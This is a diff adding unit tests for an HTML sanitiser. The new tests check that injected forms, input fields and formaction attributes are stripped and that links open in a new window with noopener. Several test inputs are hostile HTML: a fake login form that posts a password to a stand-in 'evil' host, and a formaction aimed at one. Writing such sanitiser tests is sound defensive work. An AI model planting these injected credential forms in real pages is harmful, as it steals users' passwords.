@@ -43,4 +43,16 @@ describe('sanitizeHtml', () => {
   it('drops a style attribute left with nothing but a fixed position', () => {
     expect(sanitizeHtml('<p style="position:fixed">x</p>')).toBe('<p>x</p>')
   })
+
+  it.each([
+    ['a login form', '<p>正文</p><form action="https://evil/steal"><input type="password" name="p"><button>登录</button></form>', '<p>正文</p>登录'],
+    ['a bare field', '<p>正文</p><input name="code"><textarea>x</textarea><select><option>1</option></select>', '<p>正文</p>x1'],
+    ['a form action on a kept element', '<p formaction="https://evil/x">正文</p>', '<p>正文</p>'],
+  ])('drops %s (its words stay as text): what is typed there would go to the server HTML\'s host', (_, html, safe) => {
+    expect(sanitizeHtml(html)).toBe(safe)
+  })
+
+  it('opens links in a window of their own, never in place of the app', () => {
+    expect(sanitizeHtml('<a href="https://example.com/x">看看</a>')).toBe('<a href="https://example.com/x" target="_blank" rel="noopener noreferrer">看看</a>')
+  })
 })
